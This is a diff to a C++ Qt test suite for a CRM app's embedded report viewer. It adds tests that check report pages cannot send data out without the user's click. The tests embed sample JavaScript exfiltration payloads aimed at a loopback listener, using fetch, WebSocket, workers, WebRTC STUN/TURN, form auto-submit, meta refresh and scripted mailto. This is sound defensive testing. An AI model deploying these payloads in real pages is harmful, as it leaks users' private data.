@@ -1,6 +1,12 @@
 #include <GWContact.h>
 #include <GWNote.h>
 
+#include <QDeadlineTimer>
+#include <QHostAddress>
+#include <QNetworkDatagram>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QUdpSocket>
 #include <QWebEngineProfile>
 #include <QWebEngineSettings>
 
@@ -123,7 +129,7 @@ TEST_F(ReportSafetyTest, ReportPagesReadNoFilesOutsideTheirFolderNorAnyFileURL)
     EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/x.js"), report, false));
     EXPECT_FALSE(I::allowsRequest(QUrl("file:///etc/passwd"), report, false));
     EXPECT_TRUE(I::allowsRequest(QUrl("krwreport://r/style.css"), report, false));
-    EXPECT_TRUE(I::allowsRequest(QUrl("https://example.com/"), report, true)); // a followed link
+    EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/"), report, true)); // links open outside the view
 }
 
 TEST_F(ReportSafetyTest, MessagesSentShowsAContactsMarkupAsTextNewestFirst)
@@ -165,8 +171,139 @@ TEST_F(ReportSafetyTest, MessagesSentShowsAContactsMarkupAsTextNewestFirst)
     // The contact's link selects it in the database window.
     const QString href = QStringLiteral("crm://ShowObject/Contact/%1").arg(contact->primaryKeyValue().toLongLong());
     EXPECT_EQ(js("document.querySelector('h3 a').getAttribute('href')").toString(), href);
-    js("document.querySelector('h3 a').click()");
+    ASSERT_TRUE(userClick(QStringLiteral("h3 a")));
     EXPECT_TRUE(waitUntil([&] { return mainWindow()->selectedContacts() == QList<GWContact*>{contact}; }));
+}
+
+// Pages that try to send what they show somewhere: to a loopback listener that must hear
+// nothing, or to the browser or mail program without the user's click.
+class NothingLeavesTest : public ReportSafetyTest
+{
+protected:
+    void SetUp() override
+    {
+        ReportSafetyTest::SetUp();
+        ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, 0));
+        ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+        QObject::connect(&tcp, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = tcp.nextPendingConnection()) {
+                ++connections;
+                socket->deleteLater();
+            }
+        });
+        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
+            while (udp.hasPendingDatagrams()) {
+                udp.receiveDatagram();
+                ++datagrams;
+            }
+        });
+    }
+
+    QByteArray http(const QByteArray& path) const
+    {
+        return "http://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + path;
+    }
+
+    QTcpServer tcp;
+    QUdpSocket udp;
+    int connections = 0;
+    int datagrams = 0;
+};
+
+TEST_F(NothingLeavesTest, NoPageSendsAnythingOffItselfWithoutTheUsersClick)
+{
+    const QByteArray listener = http("/leak?secret=TOPSECRET");
+    const QByteArray ws = "ws://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "/leak";
+    const QByteArray stun = "stun:127.0.0.1:" + QByteArray::number(udp.localPort());
+    const QByteArray turn = "turn:127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "?transport=tcp";
+    const QByteArray rtc = "function rtc(w) { try { var pc = new w.RTCPeerConnection({iceServers: [{urls: ['" + stun
+        + "']}, {urls: ['" + turn
+        + "'], username: 'u', credential: 'c'}]}); pc.createDataChannel('x');"
+          " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) { } }";
+    const QList<QPair<QString, QByteArray>> pages{
+        {"blob.html",
+         "<script>location = URL.createObjectURL(new Blob(['<img src=\"" + listener
+             + "\">'], {type: 'text/html'}));</script>"},
+        {"data.html", "<script>location = 'data:text/html,<img src=\"" + listener + "\">';</script>"},
+        {"shared.html",
+         "<script>try { new SharedWorker(URL.createObjectURL(new Blob(['fetch(\"" + listener + "\"); importScripts(\""
+             + listener + "\");'], {type: 'text/javascript'}))); } catch (e) { }</script>"},
+        {"worker.html",
+         "<script>try { new Worker(URL.createObjectURL(new Blob(['fetch(\"" + listener
+             + "\")'], {type: 'text/javascript'}))); } catch (e) { }</script>"},
+        {"fetch.html",
+         "<script>fetch('" + listener + "').catch(function () {}); new Image().src = '" + listener
+             + "'; try { new WebSocket('" + ws + "'); } catch (e) { }</script>"},
+        {"rtc.html", "<script>" + rtc + " rtc(window);</script>"},
+        {"rtcframe.html",
+         "<script>" + rtc
+             + " var f = document.createElement('iframe'); document.body.appendChild(f);"
+               " rtc(f.contentWindow);</script>"},
+        {"script.html", "<script>location = '" + listener + "';</script>"},
+        {"refresh.html", "<meta http-equiv=refresh content=\"0; url=" + listener + "\">"},
+        {"form.html",
+         "<form id=f action=\"" + http("/leak")
+             + "\"><input name=secret value=TOPSECRET></form><script>f.submit();</script>"},
+        {"mail.html",
+         "<a id=m href=\"mailto:x@example.com?body=TOPSECRET\">m</a><script>m.click();"
+         " setTimeout(function () { location = 'mailto:y@example.com?body=TOPSECRET'; }, 50);</script>"},
+        {"object.html", "<script>location = 'crm://ShowObject/Contact/1';</script>"},
+        {"qrc.html", "<script>location = 'qrc:/qtwebchannel/qwebchannel.js';</script>"},
+        {"unknown.html", "<script>location = 'wrenlo-unknown://x/TOPSECRET';</script>"},
+        {"about.html", "<script>location = 'about:srcdoc';</script>"},
+    };
+    addReport(QStringLiteral("x"), pages);
+    makeView();
+    const QList<GWContact*> selected = mainWindow()->selectedContacts();
+    for (const auto& [file, content] : pages) {
+        const QString page = QStringLiteral("krwreport://x/") + QFileInfo(file).completeBaseName();
+        const int before = int(renderedPages.size());
+        controller->page()->load(QUrl(page));
+        ASSERT_TRUE(waitUntil([&] { return renderedPages.size() > before && controller->renderedURL().isEmpty(); }))
+            << page.toStdString();
+        // Long enough for a request, a datagram or an opened URL to have arrived.
+        QDeadlineTimer settle(700);
+        waitUntil([&] { return settle.hasExpired(); }, 2000);
+        EXPECT_EQ(connections, 0) << page.toStdString();
+        EXPECT_EQ(datagrams, 0) << page.toStdString();
+        EXPECT_TRUE(openedURLs.isEmpty()) << page.toStdString() << ": " << openedURLs.join(' ').toStdString();
+        EXPECT_EQ(mainWindow()->selectedContacts(), selected) << page.toStdString();
+        // The page did not leave the report.
+        EXPECT_EQ(controller->page()->url().scheme(), QStringLiteral("krwreport"))
+            << page.toStdString() << " went to " << controller->page()->url().toString().toStdString();
+        openedURLs.clear();
+    }
+    EXPECT_FALSE(js("typeof RTCPeerConnection === 'function'").toBool());
+
+    using I = KRTReportRequestInterceptor;
+    const QUrl report("krwreport://r/index");
+    EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/"), report, true));
+    EXPECT_FALSE(I::allowsRequest(QUrl(QString::fromLatin1(listener)), QUrl("blob:krwreport://x/1"), false));
+    EXPECT_FALSE(I::allowsRequest(QUrl("krwreport://x/style.css"), QUrl("https://example.com/"), false));
+    EXPECT_TRUE(I::allowsRequest(QUrl("krwreport://x/style.css"), report, false));
+}
+
+TEST_F(NothingLeavesTest, ExternalLinksOpenOnTheUsersClickOnly)
+{
+    addReport(QStringLiteral("x"),
+              {{"index.html",
+                "<a id=m href=\"mailto:ann@example.com\" style=\"display:block;width:300px;height:40px\">m</a>"
+                "<a id=w href=\"https://example.com/page\" style=\"display:block;width:300px;height:40px\">w</a>"}});
+    makeView();
+    ASSERT_TRUE(go(QStringLiteral("krwreport://x/index")));
+    js("document.getElementById('m').click(); document.getElementById('w').click()");
+    QDeadlineTimer settle(500);
+    waitUntil([&] { return settle.hasExpired(); }, 2000);
+    EXPECT_TRUE(openedURLs.isEmpty());
+    for (const QString& id : {QStringLiteral("#m"), QStringLiteral("#w")}) {
+        const qsizetype before = openedURLs.size();
+        ASSERT_TRUE(userClick(id));
+        ASSERT_TRUE(waitUntil([&] { return openedURLs.size() > before; })) << id.toStdString();
+    }
+    ASSERT_EQ(openedURLs.size(), 2);
+    EXPECT_EQ(openedURLs.first(), QStringLiteral("mailto:ann@example.com"));
+    EXPECT_EQ(openedURLs.last(), QStringLiteral("https://example.com/page"));
+    EXPECT_EQ(connections, 0);
 }
 
 TEST_F(ReportSafetyTest, MessagesSentShowsTheContactsAPageAtATime)
